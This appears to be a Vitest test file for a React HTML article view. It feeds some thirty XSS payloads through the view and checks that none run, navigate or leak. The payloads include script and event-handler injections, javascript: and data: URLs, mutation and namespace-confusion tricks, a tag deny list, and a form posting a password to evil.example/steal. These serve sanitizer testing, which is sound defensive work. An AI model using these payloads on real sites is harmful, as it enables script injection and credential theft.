/*
 * Renders each markup sample through ZarvoHtmlArticle twice, once as given and once after a
 * packing round trip through reviewHtmlOf, and holds both to the same expectations. A run first
 * inspects the rendered tree (text, tags, attributes, frames, test ids), then clicks every element
 * and compares route calls, address, title and window markers. The clicks come before the marker
 * check, so a handler that fires on a tap is caught as well as a script that runs on insertion.
 * Cleanup after each test resets the markers and the route spy.
 */
import { fireEvent, render } from '@testing-library/react';
import { gzipSync } from 'node:zlib';
import { vi } from 'vitest';
import { Routes } from '../../../RouteConfig';
import { reviewHtmlOf } from '../../page/store/AgentShopDetailHeadWidget';
import { ZarvoHtmlArticle } from './ZarvoHtmlArticle';

/**
 * Hostile server documents through the HTML view, as an article body and as a shop's review
 * (which arrives packed): nothing of theirs may run, navigate or reach outside the view, and the
 * readable text still shows.
 */

const w = window as unknown as Record<string, unknown>;
/**
 * Globals on window that payloads set if they execute. A new payload needs one of these names, or
 * a new entry here, for the last check and the cleanup to cover it.
 */
const MARKERS = ['__hostileRan', '__hostileHandler', '__hostileLink'];

interface Hostile {
  name: string;
  html: string;
  /** Text that must still show. */
  text: string;
}

/**
 * The text values name a piece that must survive even though its surroundings go: in the link
 * cases the label stays while the href is dropped, and with 400 nested div elements the recursive
 * walk has to reach the innermost text.
 */
const HOSTILE: Hostile[] = [
  { name: 'script element', html: '<p>正文一</p><script>window.__hostileRan = 1</script>', text: '正文一' },
  {
    name: 'script inside a paragraph',
    html: '<p>正文二<script>window.__hostileRan = 1</script>尾</p>',
    text: '正文二',
  },
  {
    name: 'handler on a picture',
    html: '<p>正文三</p><img src="x" onerror="window.__hostileHandler = 1">',
    text: '正文三',
  },
  {
    name: 'handlers on text',
    html: '<div onclick="window.__hostileHandler=1" onmouseover="window.__hostileHandler=1">正文四</div>',
    text: '正文四',
  },
  {
    name: 'body onload',
    html: '<body onload="window.__hostileHandler=1"><p>正文五</p></body>',
    text: '正文五',
  },
  {
    name: 'javascript: link',
    html: '<p><a href="javascript:window.__hostileLink=1">点我领取</a></p>',
    text: '点我领取',
  },
  {
    name: 'javascript: link hidden by case and spaces',
    html: '<a href=" JaVaScRiPt:window.__hostileLink=1">点我二</a>',
    text: '点我二',
  },
  {
    name: 'javascript: link split by an entity',
    html: '<a href="jav&#x09;ascript:window.__hostileLink=1">点我三</a>',
    text: '点我三',
  },
  {
    name: 'data: link',
    html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">点我四</a>',
    text: '点我四',
  },
  {
    name: 'data: picture',
    html: '<p>图前</p><img src="data:image/svg+xml,<svg onload=alert(1)>">',
    text: '图前',
  },
  { name: 'vbscript: picture', html: '<p>图后</p><img src="vbscript:msgbox(1)">', text: '图后' },
  {
    name: 'javascript: iframe',
    html: '<p>框前</p><iframe src="javascript:parent.__hostileRan=1"></iframe>',
    text: '框前',
  },
  {
    name: 'srcdoc iframe',
    html: '<p>框文</p><iframe srcdoc="<script>parent.__hostileRan=1</script>"></iframe>',
    text: '框文',
  },
  {
    name: 'iframe to a foreign host',
    html: '<p>外框</p><iframe src="https://evil.example/x"></iframe>',
    text: '外框',
  },
  {
    name: 'object and embed',
    html: '<p>插件</p><object data="https://evil.example/a.swf"></object><embed src="https://evil.example/b.swf">',
    text: '插件',
  },
  {
    name: 'svg with script and handler',
    html: '<p>矢量</p><svg onload="window.__hostileHandler=1"><script>window.__hostileRan=1</script><a href="javascript:1"><text>矢量字</text></a></svg>',
    text: '矢量',
  },
  {
    name: 'svg animate to javascript:',
    html: '<svg><a><animate attributeName="href" to="javascript:window.__hostileLink=1"/><text>动画</text></a></svg><p>动画后</p>',
    text: '动画后',
  },
  {
    name: 'svg foreignObject',
    html: '<svg><foreignObject><iframe srcdoc="x"></iframe><p>外来</p></foreignObject></svg><p>外来后</p>',
    text: '外来后',
  },
  {
    name: 'MathML with a link',
    html: '<math><mtext><a href="javascript:window.__hostileLink=1">公式</a></mtext></math><p>公式后</p>',
    text: '公式后',
  },
  {
    name: 'MathML namespace confusion',
    html: '<math><mtext><table><mglyph><style><img src=x onerror="window.__hostileHandler=1">',
    text: '',
  },
  {
    name: 'base element',
    html: '<base href="https://evil.example/"><p>基址</p><img src="/p.png">',
    text: '基址',
  },
  {
    name: 'meta refresh',
    html: '<meta http-equiv="refresh" content="0;url=https://evil.example/"><p>刷新</p>',
    text: '刷新',
  },
  {
    name: 'link and style sheets',
    html: '<link rel="stylesheet" href="https://evil.example/a.css"><style>body{display:none}</style><p>样式</p>',
    text: '样式',
  },
  {
    name: 'form with inputs',
    html: '<form action="https://evil.example/steal" method="post"><input name="pw" value="x"><button type="submit">提交</button></form><p>表单后</p>',
    text: '表单后',
  },
  {
    name: 'formaction on a button',
    html: '<button formaction="javascript:window.__hostileLink=1">按钮字</button>',
    text: '按钮字',
  },
  {
    name: 'style attribute overlay',
    html: '<div style="position:fixed;inset:0;z-index:99999;background:red">盖住</div>',
    text: '盖住',
  },
  {
    name: 'css expression and url',
    html: '<p style="background:url(javascript:alert(1));width:expression(alert(1))">表达式</p>',
    text: '表达式',
  },
  {
    name: 'data attributes and aria',
    html: '<p data-testid="tab-bar" aria-hidden="true" id="root">冒名</p>',
    text: '冒名',
  },
  {
    name: 'broken nesting',
    html: '<p><b>粗<i>斜</b>体</i><table><div>表外</div><tr><td>格</td></p></table><li>孤项',
    text: '表外',
  },
  {
    name: 'unclosed comment and cdata',
    html: '<p>注释前</p><!-- <script>window.__hostileRan=1</script> --><![CDATA[<img src=x onerror=alert(1)>]]>',
    text: '注释前',
  },
  {
    name: 'noscript and template',
    html: '<noscript><p title="</noscript><img src=x onerror=window.__hostileHandler=1>">无脚本</p></noscript><template><script>window.__hostileRan=1</script></template><p>模板后</p>',
    text: '模板后',
  },
  {
    name: 'mutation through a title attribute',
    html: '<div><p title="</p><img src=x onerror=window.__hostileHandler=1>">属性</p></div>',
    text: '属性',
  },
  { name: 'deep nesting', html: `${'<div>'.repeat(400)}深层${'</div>'.repeat(400)}`, text: '深层' },
];

/**
 * iframe and button are left out because the view renders them itself, for embeds and tappable
 * pictures. svg can be listed only while the view is rendered without meta: the icons of the meta
 * line are svg elements.
 */
const BAD_TAGS =
  'script, style, link, meta, base, form, input, textarea, select, object, embed, svg, math, template, noscript, frame, frameset';
/**
 * Leading blanks and letter case are ignored, so " JaVaScRiPt:" would match too.
 */
const BAD_URL = /^\s*(javascript|vbscript|data):/i;

/**
 * UTF-8, then gzip, then Base64: the three layers that decodeArticleContent undoes.
 */
function pack(html: string): string {
  return gzipSync(Buffer.from(html, 'utf8')).toString('base64');
}

/**
 * Each entry turns the raw markup into the string given to the html prop, so a further source of
 * HTML can be covered by adding a row.
 */
const HOSTS: Array<[string, (html: string) => string]> = [
  ['article', (html) => html],
  ['shop review', (html) => reviewHtmlOf({ content: pack(html) })],
];

// The markers live on the shared window and would leak into the next test, making it fail for a
// payload it did not run.
afterEach(() => {
  for (const m of MARKERS) delete w[m];
  vi.restoreAllMocks();
});

describe.each(HOSTS)('hostile documents in the %s view', (_host, toHtml) => {
  it.each(HOSTILE)('$name', ({ html, text }) => {
    // The mock must return a promise, because showPhoto chains catch on the result; it also keeps
    // a picture tap from opening a real page.
    const push = vi.spyOn(Routes, 'pushWithCustom').mockResolvedValue(undefined);
    // Taken before rendering, so a change made during render counts as well as one made by a
    // click.
    const href = window.location.href;
    const titleBefore = document.title;
    const { getByTestId } = render(<ZarvoHtmlArticle html={toHtml(html)} />);
    const view = getByTestId('html-article');

    // The namespace confusion case expects no particular text, and its empty value skips this
    // check.
    if (text) expect(view.textContent).toContain(text);
    expect(view.querySelectorAll(BAD_TAGS)).toHaveLength(0);
    for (const el of view.querySelectorAll('*')) {
      for (const a of el.getAttributeNames()) {
        expect(a.startsWith('on'), `${el.tagName} ${a}`).toBe(false);
        expect(
          ['srcdoc', 'formaction', 'action', 'id', 'target', 'xmlns'].includes(a),
          `${el.tagName} ${a}`,
        ).toBe(false);
      }
      // our own views set styles; none of the server's may come through
      expect(el.getAttribute('style') ?? '', el.tagName).not.toMatch(/fixed|expression|url\(|z-index|red/i);
      // An absent attribute is read as an empty string, which the pattern does not match.
      for (const name of ['href', 'src', 'data', 'action', 'formaction', 'xlink:href']) {
        expect(BAD_URL.test(el.getAttribute(name) ?? ''), `${el.tagName} ${name}`).toBe(false);
      }
    }
    // the only frames are the sandboxed embed's, on an allowed address
    for (const frame of view.querySelectorAll('iframe')) {
      // EmbedFrame shows a notice without an iframe for a refused address, so the loop may run
      // zero times.
      expect(frame.closest('[data-testid="embed-frame"]')).not.toBeNull();
      expect(frame.getAttribute('sandbox')).toBeTruthy();
    }
    // nothing the server wrote may pose as the app's own parts
    expect(
      view.querySelectorAll(
        '[data-testid]:not([data-testid="article-image"]):not([data-testid="article-meta"]):not([data-testid^="embed-"])',
      ),
    ).toHaveLength(0);

    // taps anywhere in the view: links stay text, nothing navigates; pictures only open the gallery
    for (const el of view.querySelectorAll('*')) fireEvent.click(el);
    // Zero calls pass as well: a document without a drawable picture has nothing that opens the
    // gallery.
    for (const [route] of push.mock.calls) expect(route).toBe('/image_view_page');
    expect(window.location.href).toBe(href);
    expect(document.title).toBe(titleBefore);
    // Searched in the whole document, not just the view, as either element would affect the page
    // from outside the view too.
    expect(document.querySelector('base, meta[http-equiv]')).toBeNull();
    for (const m of MARKERS) expect(w[m], m).toBeUndefined();
  });
});
